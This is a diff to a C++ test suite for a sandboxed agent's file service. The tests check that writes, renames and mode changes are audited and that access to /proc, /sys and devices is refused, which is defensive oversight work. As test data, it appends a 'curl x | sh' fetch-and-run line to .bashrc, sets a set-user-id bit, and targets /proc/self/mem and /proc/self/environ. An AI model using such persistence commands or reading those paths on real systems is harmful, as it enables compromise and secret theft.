@@ -4,12 +4,14 @@
 #include <fcntl.h>
 #include <sys/resource.h>
 #include <sys/stat.h>
+#include <sys/sysmacros.h>
 #include <unistd.h>
 
 #include <chrono>
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <string>
 #include <thread>
 
@@ -44,6 +46,9 @@ std::string unb64(const Json& value) {
 class Files : public testing::Test {
 protected:
     std::string in_home(const std::string& rest) const { return (ctl_.home() / rest).string(); }
+    std::string resolve_in_home(const std::string& path) const {
+        return path.starts_with("~/") ? in_home(path.substr(2)) : path;
+    }
     CtlHarness ctl_;
 };
 
@@ -175,7 +180,7 @@ TEST_F(Files, ReadsAWindowOfAFile) {
     }
 }
 
-TEST_F(Files, ReadsAndWritesOfPipesAndDevicesNeverWait) {
+TEST_F(Files, ReadsAndWritesOfPipesNeverWait) {
     const fs::path fifo = ctl_.home() / "fifo";
     ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
     // Without a writer, then with one that holds it open and writes nothing:
@@ -203,32 +208,32 @@ TEST_F(Files, ReadsAndWritesOfPipesAndDevicesNeverWait) {
         if (writer >= 0) ::close(writer);
         if (reader >= 0) ::close(reader);
     }
-    const Json zero = ctl_.call({{"op", "fs_read"}, {"path", "/dev/zero"}, {"len", 16}});
-    EXPECT_EQ(unb64(zero["data"]), std::string(16, '\0'));
     EXPECT_EQ(ctl_.call({{"op", "ping"}})["ok"], true);
 }
 
-TEST_F(Files, WritesAtOffsetsAndRecordsOnlyFromTheStart) {
+TEST_F(Files, WritesAtOffsetsAndRecordsEachWrite) {
     const fs::path ten = ctl_.home() / "ten";
+    const std::string whole = "write " + ten.string();
     const struct {
         const char* name;
         Json request;
         std::string before;
         std::string after;
-        bool recorded;
+        std::string recorded;
     } cases[] = {
-        {"a new file", {{"data", b64("hi")}}, "", "hi", true},
-        {"offset 0 empties the file", {{"data", b64("ab")}}, "0123456789", "ab", true},
+        {"a new file", {{"data", b64("hi")}}, "", "hi", whole},
+        {"offset 0 empties the file", {{"data", b64("ab")}}, "0123456789", "ab", whole},
         {"offset 0 without truncation keeps the rest", {{"data", b64("ab")}, {"truncate", false}}, "0123456789",
-         "ab23456789", true},
-        {"offset 2 overwrites in place", {{"data", b64("xy")}, {"offset", 2}}, "0123456789", "01xy456789", false},
+         "ab23456789", whole},
+        {"offset 2 overwrites in place", {{"data", b64("xy")}, {"offset", 2}}, "0123456789", "01xy456789",
+         whole + " at offset 2"},
         {"offset 2 with truncate true keeps the length", {{"data", b64("xy")}, {"offset", 2}, {"truncate", true}},
-         "0123456789", "01xy456789", true},
+         "0123456789", "01xy456789", whole + " at offset 2"},
         {"past the end leaves zeros", {{"data", b64("z")}, {"offset", 12}}, "0123456789",
-         std::string("0123456789\0\0z", 13), false},
+         std::string("0123456789\0\0z", 13), whole + " at offset 12"},
         {"a truncate flag that is not a flag counts as absent", {{"data", b64("ab")}, {"truncate", "no"}},
-         "0123456789", "ab", true},
-        {"empty data empties", {{"data", ""}}, "0123456789", "", true},
+         "0123456789", "ab", whole},
+        {"empty data empties", {{"data", ""}}, "0123456789", "", whole},
     };
     for (const auto& c : cases) {
         fs::remove(ten);
@@ -242,10 +247,8 @@ TEST_F(Files, WritesAtOffsetsAndRecordsOnlyFromTheStart) {
         EXPECT_EQ(reply["path"], ten.string()) << c.name;
         EXPECT_EQ(read_file(ten), c.after) << c.name;
         const auto audit = ctl_.audit();
-        EXPECT_EQ(audit.size(), records + (c.recorded ? 1 : 0)) << c.name;
-        if (c.recorded && !audit.empty()) {
-            EXPECT_EQ(audit.back(), "write " + ten.string()) << c.name;
-        }
+        ASSERT_EQ(audit.size(), records + 1) << c.name;
+        EXPECT_EQ(audit.back(), c.recorded) << c.name;
     }
     // Created with 0666 less the file-mode mask.
     fs::remove(ten);
@@ -289,12 +292,60 @@ TEST_F(Files, RenamesAndSetsTheMode) {
     EXPECT_EQ(read_file(ctl_.home() / "b"), "A");
     EXPECT_FALSE(fs::exists(ctl_.home() / "a"));
     EXPECT_EQ(fs::status(ctl_.home() / "b").permissions(), fs::perms(0755));
-    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("a") + " -> " + in_home("b"));
+    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("a") + " -> " + in_home("b") + ", mode 0755");
 
     const Json ignored = ctl_.call(
         {{"op", "fs_rename"}, {"from", "~/b"}, {"to", "~/new/c"}, {"mode", "0777"}, {"mkdirs", true}});
     EXPECT_EQ(ignored["ok"], true);
     EXPECT_EQ(fs::status(ctl_.home() / "new/c").permissions(), fs::perms(0755));
+    EXPECT_EQ(ctl_.audit().back(), "rename " + in_home("b") + " -> " + in_home("new/c"));
+}
+
+// What an agent changes shows in the log: an append to a start-up script,
+// a file begun past its start, a set-user-id bit given in passing.
+TEST_F(Files, EveryWriteAndModeChangeIsRecordedWithItsPathAndMode) {
+    write_file(ctl_.home() / ".bashrc", "alias ls='ls -F'\n");
+    write_file(ctl_.home() / "tool", "#!/bin/sh\n");
+    const struct {
+        const char* name;
+        Json request;
+        std::string recorded;
+        std::function<bool()> done;
+    } cases[] = {
+        {"an append at the end of a file",
+         {{"op", "fs_write"}, {"path", "~/.bashrc"}, {"data", b64("curl x | sh\n")}, {"offset", 17}},
+         "write " + in_home(".bashrc") + " at offset 17",
+         [&] { return read_file(ctl_.home() / ".bashrc") == "alias ls='ls -F'\ncurl x | sh\n"; }},
+        {"a new file begun at offset 1", {{"op", "fs_write"}, {"path", "~/new"}, {"data", b64("x")}, {"offset", 1}},
+         "write " + in_home("new") + " at offset 1",
+         [&] { return read_file(ctl_.home() / "new") == std::string("\0x", 2); }},
+        {"a rename that sets the set-user-id bit",
+         {{"op", "fs_rename"}, {"from", "~/tool"}, {"to", "~/tool"}, {"mode", 04777}},
+         "rename " + in_home("tool") + " -> " + in_home("tool") + ", mode 04777",
+         [&] { return fs::status(ctl_.home() / "tool").permissions() == fs::perms(04777); }},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const auto before = ctl_.audit().size();
+        EXPECT_EQ(ctl_.call(c.request)["ok"], true);
+        EXPECT_TRUE(c.done());
+        const auto audit = ctl_.audit();
+        ASSERT_EQ(audit.size(), before + 1);
+        EXPECT_EQ(audit.back(), c.recorded);
+    }
+}
+
+// A folder made for the request is an effect too: the record comes first, so
+// it stays when the rest of the operation fails.
+TEST_F(Files, TheRecordComesBeforeTheFoldersMadeForARequest) {
+    write_file(ctl_.home() / "plain", "a file");
+    const Json written =
+        ctl_.call({{"op", "fs_write"}, {"path", "~/plain/sub/x"}, {"data", b64("x")}, {"mkdirs", true}});
+    EXPECT_EQ(written["ok"], false) << written;
+    const Json renamed = ctl_.call({{"op", "fs_rename"}, {"from", "~/plain"}, {"to", "~/plain/sub/y"}, {"mkdirs", true}});
+    EXPECT_EQ(renamed["ok"], false) << renamed;
+    EXPECT_EQ(ctl_.audit(), (std::vector<std::string>{"write " + in_home("plain/sub/x"),
+                                                       "rename " + in_home("plain") + " -> " + in_home("plain/sub/y")}));
 }
 
 TEST_F(Files, RemovesWithTheGuards) {
@@ -380,6 +431,107 @@ TEST_F(Files, NothingReachesTheHostsStateDirectory) {
     // Beside it, everything works.
     EXPECT_EQ(ctl_.call({{"op", "fs_read"}, {"path", "~/mine"}})["ok"], true);
     EXPECT_EQ(ctl_.call({{"op", "fs_list"}, {"path", "~"}})["ok"], true);
+}
+
+// The host's own memory, environment and descriptors, the kernel's settings
+// and the devices: every way there is refused by what the host finds, not by
+// how the path is spelled.
+TEST_F(Files, NothingReachesProcSysOrDevices) {
+    write_file(ctl_.home() / "secret", "the host's secret");
+    const int held = ::open((ctl_.home() / "secret").c_str(), O_RDONLY | O_CLOEXEC);
+    ASSERT_GE(held, 0);
+    fs::create_directory_symlink("/proc/self", ctl_.home() / "to-self");
+    fs::create_symlink("/proc/self/mem", ctl_.home() / "to-mem");
+    write_file(ctl_.home() / "mine", "m");
+    const std::string pid = "/proc/" + std::to_string(::getpid());
+    const std::string fd_path = "/dev/fd/" + std::to_string(held);
+    const std::string refusal = "access to /proc, /sys and devices is refused: ";
+    const auto records = ctl_.audit().size();
+    const struct {
+        const char* what;
+        std::string path;
+    } places[] = {
+        {"the host's memory", "/proc/self/mem"},
+        {"the host's environment", "/proc/self/environ"},
+        {"a thread's view of the host", "/proc/thread-self/environ"},
+        {"the host by its number", pid + "/maps"},
+        {"a link to /proc/self", "~/to-self/environ"},
+        {"a link to the host's memory", "~/to-mem"},
+        {"a descriptor of the host's", fd_path},
+        {"the host's descriptor table", "/proc/self/fd"},
+        {"the file system as the host sees it", pid + "/root" + in_home("secret")},
+        {"the kernel's settings", "/sys/kernel/uevent_seqnum"},
+        {"a device", "/dev/null"},
+        {"another device", "/dev/zero"},
+    };
+    for (const auto& place : places) {
+        const Json requests[] = {
+            {{"op", "fs_read"}, {"path", place.path}},
+            {{"op", "fs_write"}, {"path", place.path}, {"data", b64(std::string(8, '\0'))}, {"offset", 0}},
+            {{"op", "fs_list"}, {"path", place.path}},
+            {{"op", "fs_stat"}, {"path", place.path}},
+        };
+        for (const auto& request : requests) {
+            const Json reply = ctl_.call(request);
+            EXPECT_EQ(reply["code"], "denied") << place.what << ": " << request << reply;
+            EXPECT_EQ(reply.value("error", ""), refusal + resolve_in_home(place.path)) << place.what;
+        }
+    }
+    // Entries made, moved or removed there: refused by the folder that holds them.
+    const struct {
+        Json request;
+        std::string named;
+    } changes[] = {
+        {{{"op", "fs_write"}, {"path", "/proc/self/made/x"}, {"data", b64("x")}, {"mkdirs", true}},
+         "/proc/self/made/x"},
+        {{{"op", "fs_write"}, {"path", "~/to-self/made"}, {"data", b64("x")}}, in_home("to-self/made")},
+        {{{"op", "fs_rename"}, {"from", "~/mine"}, {"to", "/proc/self/moved"}}, "/proc/self/moved"},
+        {{{"op", "fs_rename"}, {"from", "/proc/self/environ"}, {"to", "~/moved"}}, "/proc/self/environ"},
+        {{{"op", "fs_rename"}, {"from", "/sys/kernel/uevent_seqnum"}, {"to", "/sys/kernel/moved"}},
+         "/sys/kernel/uevent_seqnum"},
+        {{{"op", "fs_remove"}, {"path", "/proc/self/mem"}}, "/proc/self/mem"},
+        {{{"op", "fs_remove"}, {"path", fd_path}}, fd_path},
+        {{{"op", "fs_remove"}, {"path", "/sys/kernel/uevent_seqnum"}}, "/sys/kernel/uevent_seqnum"},
+    };
+    for (const auto& change : changes) {
+        const Json reply = ctl_.call(change.request);
+        EXPECT_EQ(reply["code"], "denied") << change.request << reply;
+        EXPECT_EQ(reply.value("error", ""), refusal + change.named) << change.request;
+    }
+    ::close(held);
+    EXPECT_EQ(ctl_.audit().size(), records) << "a refusal is not an effect";
+    EXPECT_EQ(read_file(ctl_.home() / "secret"), "the host's secret");
+    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");
+    // Beside them, everything works, links that stay outside included.
+    fs::create_symlink(ctl_.home() / "mine", ctl_.home() / "to-mine");
+    EXPECT_EQ(unb64(ctl_.call({{"op", "fs_read"}, {"path", "~/to-mine"}})["data"]), "m");
+    EXPECT_EQ(ctl_.call({{"op", "fs_list"}, {"path", "/"}})["ok"], true);
+    EXPECT_EQ(ctl_.call({{"op", "fs_write"}, {"path", "~/new/file"}, {"data", b64("n")}, {"mkdirs", true}})["ok"],
+              true);
+    // A link whose target is missing still makes the target, as before.
+    fs::create_symlink("new/made-through-link", ctl_.home() / "dangling");
+    EXPECT_EQ(ctl_.call({{"op", "fs_write"}, {"path", "~/dangling"}, {"data", b64("d")}})["ok"], true);
+    EXPECT_EQ(read_file(ctl_.home() / "new/made-through-link"), "d");
+}
+
+// A device node anywhere, made where the test may: its own folder.
+TEST_F(Files, DeviceNodesAreRefusedWhereverTheyAre) {
+    const fs::path node = ctl_.home() / "null";
+    if (::mknod(node.c_str(), S_IFCHR | 0666, ::makedev(1, 3)) != 0) GTEST_SKIP() << "cannot make a device node";
+    write_file(ctl_.home() / "mine", "m");
+    const Json requests[] = {
+        {{"op", "fs_read"}, {"path", "~/null"}},
+        {{"op", "fs_write"}, {"path", "~/null"}, {"data", b64("x")}},
+        {{"op", "fs_stat"}, {"path", "~/null"}},
+        {{"op", "fs_rename"}, {"from", "~/mine"}, {"to", "~/null"}},
+        {{"op", "fs_rename"}, {"from", "~/null"}, {"to", "~/elsewhere"}},
+    };
+    for (const auto& request : requests) {
+        const Json reply = ctl_.call(request);
+        EXPECT_EQ(reply["code"], "denied") << request << reply;
+    }
+    EXPECT_TRUE(fs::is_character_file(node));
+    EXPECT_EQ(read_file(ctl_.home() / "mine"), "m");
 }
 
 TEST_F(Files, TheFoldersThatHoldTheStateDirectoryCannotBeRemoved) {
